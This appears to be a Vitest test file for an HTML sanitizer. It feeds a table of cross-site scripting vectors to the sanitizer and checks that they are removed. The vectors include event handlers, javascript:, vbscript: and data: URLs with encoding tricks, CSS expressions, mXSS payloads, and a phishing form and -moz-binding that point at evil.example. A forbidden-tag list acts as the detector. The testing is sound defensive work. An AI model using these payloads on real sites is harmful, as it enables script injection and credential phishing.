import { beforeEach, describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'
import { expectFramesNotLoaded } from '@/test/framesNotLoaded'

const FORBIDDEN_TAGS = new Set([
  'SCRIPT',
  'IFRAME',
  'FRAME',
  'OBJECT',
  'EMBED',
  'APPLET',
  'FORM',
  'INPUT',
  'BUTTON',
  'TEXTAREA',
  'SELECT',
  'STYLE',
  'BASE',
  'LINK',
  'META',
  'SVG',
  'MATH',
])
const SCRIPT_ADDRESS = /^\s*(?:javascript|vbscript|data):/i

/** Everything in the sanitised HTML that could run or act by itself; empty when it is safe to show. */
function executableParts(html: string): string[] {
  const host = document.createElement('template')
  host.innerHTML = html
  const found: string[] = []
  for (const el of Array.from(host.content.querySelectorAll('*'))) {
    if (FORBIDDEN_TAGS.has(el.tagName.toUpperCase())) found.push(`<${el.tagName.toLowerCase()}>`)
    for (const { name, value } of Array.from(el.attributes)) {
      if (name.startsWith('on')) found.push(`${name}=`)
      if (name === 'style' && /expression|javascript|binding|behavior|fixed|\\/i.test(value))
        found.push(`style=${value}`)
      const pictureData = el.tagName === 'IMG' && name === 'src' && /^data:image\//i.test(value)
      if (
        ['href', 'src', 'xlink:href', 'action', 'formaction', 'poster'].includes(name) &&
        SCRIPT_ADDRESS.test(value) &&
        !pictureData
      )
        found.push(`${name}=${value}`)
    }
  }
  return found
}

const PNG =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII='

describe('sanitizeHtml', () => {
  // Parsing a framed page makes the test DOM try to load it, which it may not; the frame is dropped anyway.
  beforeEach(expectFramesNotLoaded)

  it.each([
    { vector: 'script tag', html: '<script>alert(1)</script><p>正文</p>', keeps: '<p>正文</p>' },
    { vector: 'img onerror', html: '<img src="x.png" onerror="alert(1)">', keeps: '<img src="x.png">' },
    { vector: 'body onload', html: '<body onload="alert(1)"><p>a</p></body>', keeps: '<p>a</p>' },
    { vector: 'details ontoggle', html: '<details open ontoggle="alert(1)">d</details>', keeps: 'd</details>' },
    { vector: 'javascript: link', html: '<a href="javascript:alert(1)">点我</a>', keeps: '点我</a>' },
    { vector: 'mixed-case scheme', html: '<a href="JaVaScRiPt:alert(1)">x</a>', keeps: 'x</a>' },
    { vector: 'entity-encoded scheme', html: '<a href="&#106;avascript:alert(1)">x</a>', keeps: 'x</a>' },
    { vector: 'tab inside scheme', html: '<a href="java&#x09;script:alert(1)">x</a>', keeps: 'x</a>' },
    { vector: 'leading space scheme', html: '<a href=" javascript:alert(1)">x</a>', keeps: 'x</a>' },
    { vector: 'vbscript: link', html: '<a href="vbscript:msgbox(1)">x</a>', keeps: 'x</a>' },
    {
      vector: 'data: html link',
      html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
      keeps: 'x</a>',
    },
    { vector: 'data: html picture', html: '<img src="data:text/html,<script>alert(1)</script>">', keeps: '<img>' },
    { vector: 'data: video', html: '<video src="data:video/mp4;base64,AAAA"></video>', keeps: '<video></video>' },
    { vector: 'svg onload', html: '<svg onload="alert(1)"><circle r="1"/></svg><p>k</p>', keeps: '<p>k</p>' },
    { vector: 'iframe', html: '<iframe src="https://evil.example"></iframe><p>k</p>', keeps: '<p>k</p>' },
    { vector: 'iframe srcdoc', html: '<iframe srcdoc="<script>alert(1)</script>"></iframe>', keeps: '' },
    {
      vector: 'object and embed',
      html: '<object data="x.swf"></object><embed src="x.swf"><p>k</p>',
      keeps: '<p>k</p>',
    },
    {
      vector: 'phishing form',
      html: '<form action="https://evil.example"><input name="pw"><button>登录</button></form>',
      keeps: '登录',
    },
    {
      vector: 'style sheet',
      html: '<style>body{background:url(javascript:alert(1))}</style><p>k</p>',
      keeps: '<p>k</p>',
    },
    {
      vector: 'style url(javascript:)',
      html: '<div style="background:url(javascript:alert(1))">t</div>',
      keeps: '<div>t</div>',
    },
    { vector: 'style expression()', html: '<div style="width:expression(alert(1))">t</div>', keeps: '<div>t</div>' },
    {
      vector: 'style expression hidden by a comment',
      html: '<div style="width:exp/**/ression(alert(1))">t</div>',
      keeps: '<div>t</div>',
    },
    {
      vector: 'style expression hidden by escapes',
      html: '<div style="width:e\\78pression(alert(1))">t</div>',
      keeps: '<div>t</div>',
    },
    {
      vector: 'style -moz-binding',
      html: '<div style="-moz-binding:url(http://evil.example/x.xml#xss)">t</div>',
      keeps: '<div>t</div>',
    },
    { vector: 'style behavior', html: '<div style="behavior:url(x.htc)">t</div>', keeps: '<div>t</div>' },
    {
      vector: 'fixed overlay',
      html: '<div style="position:fixed;top:0;left:0;width:100%;height:100%">假的登录</div>',
      keeps: '<div>假的登录</div>',
    },
    {
      vector: 'meta refresh',
      html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>k</p>',
      keeps: '<p>k</p>',
    },
    { vector: 'base href', html: '<base href="javascript:/"><a href="/x">x</a>', keeps: '<a href="/x">x</a>' },
    { vector: 'math mXSS', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', keeps: '' },
    { vector: 'noscript mXSS', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', keeps: '' },
  ])('takes the executable part out of: $vector', ({ html, keeps }) => {
    const safe = sanitizeHtml(html)
    expect(executableParts(safe)).toEqual([])
    expect(safe).toContain(keeps)
  })

  it.each([
    {
      what: 'text and ordinary markup',
      html: '<h2>标题</h2><p>第一段<br><strong>粗体</strong></p><ul><li>一</li></ul>',
    },
    { what: 'harmless inline styles', html: '<p style="color: red; text-align: center;">居中</p>' },
    {
      what: 'pictures and links',
      html: '<p><img src="https://cdn.example/a.png" width="800"><a href="https://example.com/x">链接</a></p>',
    },
    { what: 'an inlined picture', html: `<img src="${PNG}">` },
    { what: 'tables', html: '<table><tbody><tr><td>1</td></tr></tbody></table>' },
  ])('keeps $what as they are', ({ html }) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  it('gives an empty text for no content', () => {
    expect(sanitizeHtml('')).toBe('')
    expect(sanitizeHtml(null as unknown as string)).toBe('')
  })
})

describe('styles stay inside the content box', () => {
  it.each([
    { case: 'absolute placement', style: 'position:absolute;top:0;left:0', kept: '' },
    { case: 'sticky placement', style: 'position: sticky; color: red', kept: 'color: red' },
    {
      case: 'relative placement, offsets dropped',
      style: 'position:relative;top:-900px;font-weight:bold',
      kept: 'position: relative; font-weight: bold',
    },
    { case: 'a layer order', style: 'z-index:99999;background-color:#fff', kept: 'background-color: #fff' },
    { case: 'a negative margin', style: 'margin-top:-2000px;color:#333', kept: 'color: #333' },
    { case: 'a negative margin in a shorthand', style: 'margin:0 0 0 -50px', kept: '' },
    { case: 'an ordinary margin', style: 'margin: 10px auto', kept: 'margin: 10px auto' },
    { case: 'a transform', style: 'transform:translateY(-100%);translate:0 -50px;scale:40', kept: '' },
    { case: 'viewport units', style: 'height:100vh;width:100vw;font-size:5vmin;min-height:100dvh', kept: '' },
    { case: 'an oversize minimum width', style: 'min-width:2000px;max-width:none', kept: '' },
    {
      case: 'widths the box holds',
      style: 'width:100%;max-width:80%;text-align:center',
      kept: 'width:100%;max-width:80%;text-align:center',
    },
    {
      case: 'an important that would outrank the box',
      style: 'color:red !important;max-width:100%!important',
      kept: 'color: red; max-width: 100%',
    },
    {
      case: 'simple text styling',
      style: 'font-size:14px; color:rgb(51, 51, 51); text-indent:2em; line-height:1.6',
      kept: 'font-size:14px; color:rgb(51, 51, 51); text-indent:2em; line-height:1.6',
    },
    {
      case: 'a picture inlined as a background',
      style: `background-image:url("${PNG}");inset:0`,
      kept: `background-image: url("${PNG}")`,
    },
  ])('$case: keeps "$kept"', ({ style, kept }) => {
    const host = document.createElement('div')
    host.innerHTML = sanitizeHtml(`<p style='${style}'>文字</p>`)
    const p = host.querySelector('p')
    expect(p?.textContent).toBe('文字')
    expect(p?.getAttribute('style') ?? '').toBe(kept)
  })
})
